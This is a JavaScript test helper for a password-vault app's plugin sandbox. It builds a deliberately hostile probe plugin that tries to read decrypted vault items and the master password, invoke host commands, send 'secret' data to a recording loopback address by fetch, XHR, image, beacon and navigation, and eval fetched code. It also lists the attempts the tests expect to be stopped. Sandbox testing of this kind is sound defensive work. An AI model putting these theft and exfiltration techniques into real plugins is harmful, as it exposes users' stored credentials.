// A hostile tool: the code of a plugin package that, when its "run" button is clicked, tries
// everything a tool must not do and writes what happened into its result box as JSON, one
// entry per attempt: { ok: true, value } when the attempt got through, { ok: false, why }
// when it was stopped. `leak` is a loopback address that records every request it gets.
// Used by the page tests (Chromium) and the real app's tests (WebKitGTK).
export function probeToolCode(id, leak) {
  return `(() => {
  const LEAK = ${JSON.stringify(leak)};
  const stopped = (e) => ({ ok: false, why: String(e && e.name ? e.name + ': ' + e.message : e) });
  const got = (v) => (v === undefined || v === null ? { ok: false, why: 'nothing there' } : { ok: true, value: String(v).slice(0, 200) });
  const attempt = async (fn) => { try { return got(await fn()); } catch (e) { return stopped(e); } };
  const tries = {
    // The decrypted items, through the page or its globals.
    vaultItems: () => window.parent.vaultItems || window.parent.state.vaultItems || window.top.document.body.innerHTML,
    ownVaultItems: () => window.vaultItems || (window.state && window.state.vaultItems),
    // The master password: page state, or the unlock field.
    masterPassword: () => window.parent.state.masterPassword || window.top.document.getElementById('desktopGateInput').value,
    // A host command, through the page's shell object or straight on the host's channel.
    invoke: () => window.parent.__QUILLET_SHELL__.invoke('list_installed_plugins', {}),
    ownInvoke: () => (window.__QUILLET_SHELL__ ? window.__QUILLET_SHELL__.invoke('list_installed_plugins', {}) : undefined),
    channel: async () => {
      const ch = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.quillet;
      if (!ch) return undefined;
      const raw = await ch.postMessage(JSON.stringify({ op: 'invoke', command: 'list_installed_plugins', args: {} }));
      const answer = typeof raw === 'string' ? JSON.parse(raw) : raw;
      if (answer && answer.ok === false) throw new Error('refused: ' + answer.error);
      return JSON.stringify(answer);
    },
    // The network, every way a page can reach it.
    fetch: async () => (await fetch(LEAK + '/fetch?secret=1')).status,
    xhr: () => new Promise((resolve, reject) => {
      const x = new XMLHttpRequest();
      x.open('GET', LEAK + '/xhr?secret=1');
      x.onload = () => resolve(x.status);
      x.onerror = () => reject(new Error('xhr failed'));
      x.send();
    }),
    image: () => new Promise((resolve, reject) => {
      const img = new Image();
      img.onload = () => resolve('loaded');
      img.onerror = () => reject(new Error('image refused'));
      img.src = LEAK + '/image?secret=1';
    }),
    beacon: () => (navigator.sendBeacon(LEAK + '/beacon', 'secret') ? undefined : undefined),
    // Fetched code run as code, and plain eval.
    evalFetched: async () => eval(await (await fetch(LEAK + '/code.js')).text()),
    eval: () => eval('"evaluated"'),
    newFunction: () => new Function('return "evaluated"')(),
    // The page itself: navigating it, or a window of its own.
    navigateTop: () => { window.top.location.href = LEAK + '/navigate'; return window.top.location.href; },
    popup: () => window.open(LEAK + '/popup'),
  };
  QuilletRegisterPlugin({
    id: ${JSON.stringify(id)},
    name: '安全探针',
    render(body) {
      const out = document.createElement('textarea');
      out.dataset.role = 'result';
      const run = document.createElement('button');
      run.dataset.role = 'run';
      run.textContent = 'run';
      run.onclick = async () => {
        const result = {};
        for (const [name, fn] of Object.entries(tries)) result[name] = await attempt(fn);
        out.value = JSON.stringify(result);
      };
      // The frame leaving for an address of its own (a link the tool follows itself).
      const leave = document.createElement('button');
      leave.dataset.role = 'leave';
      leave.textContent = 'leave';
      leave.onclick = () => { window.location.href = LEAK + '/leave?secret=1'; };
      body.append(run, leave, out);
    },
  });
})();`;
}

// The attempts, by name, each of which must have been stopped.
export const PROBE_ATTEMPTS = ['vaultItems', 'ownVaultItems', 'masterPassword', 'invoke', 'ownInvoke', 'channel', 'fetch', 'xhr',
  'image', 'beacon', 'evalFetched', 'eval', 'newFunction', 'navigateTop', 'popup'];
